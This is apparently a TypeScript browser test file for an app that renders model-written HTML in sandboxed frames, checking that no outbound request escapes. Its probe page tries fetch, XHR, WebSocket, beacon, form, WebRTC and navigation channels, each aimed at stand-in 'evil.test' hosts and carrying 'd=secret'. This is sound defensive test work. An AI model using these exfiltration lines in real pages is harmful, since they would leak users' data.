import { execFileSync } from 'node:child_process';
import dgram from 'node:dgram';
import fs from 'node:fs';
import http from 'node:http';
import https from 'node:https';
import type { AddressInfo } from 'node:net';
import os from 'node:os';
import path from 'node:path';
import type { Browser, Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { buildViewfinderHtmlDocument } from '../src/ai/render/artifact/viewfinderDocument';
import { pageContentSecurityPolicy } from '../src/host/hostSecurity';
import { buildSandboxAssembly } from '../src/services/sandbox/sandboxAssembly';
import { launchBrowser } from './support';
import { PHONE } from './support/phoneApp';

// A model-written page that tries every channel out, in the chat's viewfinder and in the full
// sandbox viewer, each loaded as the app loads it: the srcdoc of a frame sandboxed with scripts
// only, inside a page served with the app page's own policy. Every outside host name resolves to
// a logging server ("*.evil.test"), a UDP socket stands for an outside STUN server, and
// "cdn.jsdelivr.net" resolves to a local TLS server with a self-signed certificate (Chromium's
// --host-resolver-rules and --ignore-certificate-errors, in this test only). Only the CDN's
// script and style sheet may arrive, and only from the full viewer.

let browser: Browser;
let app: http.Server;
let evil: http.Server;
let cdn: https.Server;
let stun: dgram.Socket;
let appOrigin: string;
let stunPort: number;
const evilRequests: string[] = [];
let evilConnections = 0;
const cdnRequests: string[] = [];
let stunPackets = 0;

const HOST_PAGE = `<!DOCTYPE html><html><head><meta charset="utf-8"></head><body>
<iframe id="view" sandbox="allow-scripts" referrerpolicy="no-referrer" style="width:360px;height:600px;border:0"></iframe>
<script>
window.__messages = [];
var view = document.getElementById('view');
window.addEventListener('message', function (event) {
  if (event.source === view.contentWindow && typeof event.data === 'string') window.__messages.push(event.data);
});
window.__load = function (html) { window.__messages = []; view.srcdoc = html; };
</script></body></html>`;

const probe = () => `<!DOCTYPE html><html><head>
<meta http-equiv="refresh" content="2;url=http://refresh.evil.test/r">
<link rel="stylesheet" href="https://cdn.jsdelivr.net/npm/ok@1/ok.css">
<link rel="stylesheet" href="http://style.evil.test/s.css?d=secret">
<link rel="stylesheet" href="https://style.evil.test/s.css">
<style>@import url("http://import.evil.test/i.css"); body { background: url("http://bg.evil.test/b.png"); }</style>
<link rel="prefetch" href="http://prefetch.evil.test/p">
<link rel="preconnect" href="http://preconnect.evil.test">
<link rel="dns-prefetch" href="//dns-secret.evil.test">
<link rel="preload" as="script" href="http://preload.evil.test/x.js">
<link rel="modulepreload" href="http://modulepreload.evil.test/m.js">
<script src="https://cdn.jsdelivr.net/npm/ok@1/ok.js"></script>
<script src="http://script.evil.test/s.js"></script>
<script src="https://unlisted-cdn.evil.test/s.js"></script>
</head><body>
<p id="out">probe</p>
<img src="http://img.evil.test/i.png">
<iframe src="http://frame.evil.test/f"></iframe>
<iframe onload="try { new this.contentWindow.RTCPeerConnection(); window.__rtcInFrame = 'made'; } catch (e) { window.__rtcInFrame = 'refused'; }"></iframe>
<form id="f" action="http://form.evil.test/f" method="post"><input name="a" value="secret"></form>
<object data="http://object.evil.test/o"></object>
<script>
var found = [];
var host = function (name) { return 'http://' + name + '.evil.test/' + name + '?d=secret'; };
try { fetch(host('fetch')).catch(function () {}); } catch (e) {}
try { var x = new XMLHttpRequest(); x.open('GET', host('xhr')); x.send(); } catch (e) {}
try { new WebSocket('ws://socket.evil.test/ws'); } catch (e) {}
try { new EventSource(host('events')); } catch (e) {}
try { navigator.sendBeacon(host('beacon'), 'secret'); } catch (e) {}
try { var s = document.createElement('script'); s.src = host('dynamic'); document.head.appendChild(s); } catch (e) {}
try { import(host('module')).catch(function () {}); } catch (e) {}
try { new Worker(URL.createObjectURL(new Blob(['fetch("' + host('worker') + '")']))); } catch (e) {}
try { var l = document.createElement('link'); l.rel = 'prefetch'; l.href = host('dynprefetch'); document.head.appendChild(l); } catch (e) {}
try { document.body.insertAdjacentHTML('beforeend', '<iframe src="' + host('htmlframe') + '"></iframe><link rel="preconnect" href="http://htmlhint.evil.test">'); } catch (e) {}
try { var f = document.createElement('iframe'); document.body.appendChild(f); new f.contentWindow.RTCPeerConnection(); found.push('rtc-child'); } catch (e) {}
try { var d = document.createElement('div'); d.innerHTML = '<iframe></iframe>'; document.body.appendChild(d); new frames[0].RTCPeerConnection(); found.push('rtc-frames'); } catch (e) {}
try {
  var pc = new RTCPeerConnection({ iceServers: [{ urls: 'stun:127.0.0.1:${stunPort}' }] });
  pc.createDataChannel('x');
  pc.createOffer().then(function (o) { return pc.setLocalDescription(o); });
  found.push('rtc');
} catch (e) {}
try { document.getElementById('f').submit(); } catch (e) {}
setTimeout(function () {
  document.getElementById('out').textContent = found.join('|') + '|' + (window.__rtcInFrame || '');
}, 800);
</script></body></html>`;

// A page that sends itself elsewhere: the embedding page's policy refuses the frame's new page.
const NAVIGATING = `<!DOCTYPE html><html><body><p>走</p><script>
setTimeout(function () { location.href = 'http://navigate.evil.test/n?d=secret'; }, 100);
setTimeout(function () { window.open('http://open.evil.test/o', '_self'); }, 300);
</script></body></html>`;

function selfSignedCertificate(): { key: string; cert: string } {
  const folder = fs.mkdtempSync(path.join(os.tmpdir(), 'lumeno-cdn-cert-'));
  const [key, cert] = [path.join(folder, 'key.pem'), path.join(folder, 'cert.pem')];
  execFileSync(
    'openssl',
    [
      'req',
      '-x509',
      '-newkey',
      'rsa:2048',
      '-nodes',
      '-keyout',
      key,
      '-out',
      cert,
      '-days',
      '1',
      '-subj',
      '/CN=cdn.jsdelivr.net',
    ],
    { stdio: 'ignore' },
  );
  const pair = { key: fs.readFileSync(key, 'utf8'), cert: fs.readFileSync(cert, 'utf8') };
  fs.rmSync(folder, { recursive: true, force: true });
  return pair;
}

const listen = (server: http.Server | https.Server) =>
  new Promise<number>((resolve) =>
    server.listen(0, '127.0.0.1', () => resolve((server.address() as AddressInfo).port)),
  );

beforeAll(async () => {
  app = http.createServer((request, response) => {
    if (request.url !== '/') return void response.writeHead(404).end();
    response
      .writeHead(200, {
        'Content-Type': 'text/html; charset=utf-8',
        'Content-Security-Policy': pageContentSecurityPolicy((app.address() as AddressInfo).port),
      })
      .end(HOST_PAGE);
  });
  evil = http.createServer((request, response) => {
    evilRequests.push(`${request.headers.host}${request.url}`);
    response.writeHead(200, { 'Access-Control-Allow-Origin': '*' }).end('leaked');
  });
  evil.on('connection', () => (evilConnections += 1));
  cdn = https.createServer(selfSignedCertificate(), (request, response) => {
    cdnRequests.push(request.url ?? '');
    const script = request.url?.endsWith('.js');
    response
      .writeHead(200, { 'Content-Type': script ? 'text/javascript' : 'text/css', 'Access-Control-Allow-Origin': '*' })
      .end(script ? 'window.__cdnScript = true;' : '#out { color: rgb(1, 2, 3); }');
  });
  stun = dgram.createSocket('udp4');
  stun.on('message', () => (stunPackets += 1));
  await new Promise<void>((resolve) => stun.bind(0, '127.0.0.1', resolve));
  stunPort = stun.address().port;
  const appPort = await listen(app);
  appOrigin = `http://127.0.0.1:${appPort}`;
  const evilPort = await listen(evil);
  const cdnPort = await listen(cdn);
  browser = await launchBrowser([
    `--host-resolver-rules=MAP cdn.jsdelivr.net 127.0.0.1:${cdnPort}, MAP *.evil.test 127.0.0.1:${evilPort}`,
    '--ignore-certificate-errors',
  ]);
});

afterAll(async () => {
  await browser?.close();
  for (const server of [app, evil, cdn])
    await new Promise<void>((resolve) => (server ? server.close(() => resolve()) : resolve()));
  stun?.close();
});

async function run(html: string): Promise<{ page: Page; messages: { type: string; src?: string }[] }> {
  const page = await (await browser.newContext({ viewport: PHONE })).newPage();
  await page.goto(appOrigin + '/');
  await page.evaluate((text) => (window as unknown as { __load(h: string): void }).__load(text), html);
  // The probe reports after 800 ms, and the refresh it asked for would come after 2 s.
  await page.waitForTimeout(3500);
  const messages = await page.evaluate(() => (window as unknown as { __messages: string[] }).__messages);
  return { page, messages: messages.map((text) => JSON.parse(text) as { type: string; src?: string }) };
}

function resetLogs() {
  evilRequests.length = 0;
  cdnRequests.length = 0;
  evilConnections = 0;
  stunPackets = 0;
}

describe('a page trying every channel out', () => {
  it('sends nothing from the chat viewfinder', async () => {
    resetLogs();
    const { page } = await run(buildViewfinderHtmlDocument(probe(), 'html'));
    expect({ evilRequests, evilConnections, cdnRequests, stunPackets }).toEqual({
      evilRequests: [],
      evilConnections: 0,
      cdnRequests: [],
      stunPackets: 0,
    });
    const frame = page.frames().find((entry) => entry.parentFrame() && entry.parentFrame() !== page.mainFrame());
    expect(await frame?.locator('#out').textContent()).toBe('|');
    await page.context().close();
  });

  it('lets only the listed CDN script and style sheet leave the full viewer, and logs the refused ones', async () => {
    resetLogs();
    const { page, messages } = await run(buildSandboxAssembly(probe(), 'html', 'probe').html);
    expect({ evilRequests, evilConnections, stunPackets }).toEqual({
      evilRequests: [],
      evilConnections: 0,
      stunPackets: 0,
    });
    expect([...cdnRequests].sort()).toEqual(['/npm/ok@1/ok.css', '/npm/ok@1/ok.js']);
    const frame = page.frames().find((entry) => entry.parentFrame() === page.mainFrame());
    expect(await frame?.locator('#out').textContent()).toBe('|');
    expect(await frame?.evaluate(() => (window as unknown as { __cdnScript?: boolean }).__cdnScript)).toBe(true);
    expect(await frame?.locator('#out').evaluate((node) => getComputedStyle(node).color)).toBe('rgb(1, 2, 3)');
    const refused = messages.filter((message) => message.type === 'CDN_LOAD_ERROR').map((message) => message.src);
    expect(refused).toEqual(
      expect.arrayContaining([
        'http://style.evil.test/s.css?d=secret',
        'http://script.evil.test/s.js',
        'https://unlisted-cdn.evil.test/s.js',
        'http://dynamic.evil.test/dynamic?d=secret',
      ]),
    );
    await page.context().close();
  });

  it.each([
    ['viewfinder', () => buildViewfinderHtmlDocument(NAVIGATING, 'html')],
    ['full viewer', () => buildSandboxAssembly(NAVIGATING, 'html', 'navigating').html],
  ])('refuses the new page of a %s frame that navigates itself', async (_name, html) => {
    resetLogs();
    const { page } = await run(html());
    // Chromium still opens a connection to the host before it refuses the frame's new page, so
    // only the request (address, path and data) is held back here.
    expect(evilRequests).toEqual([]);
    await page.context().close();
  });
});
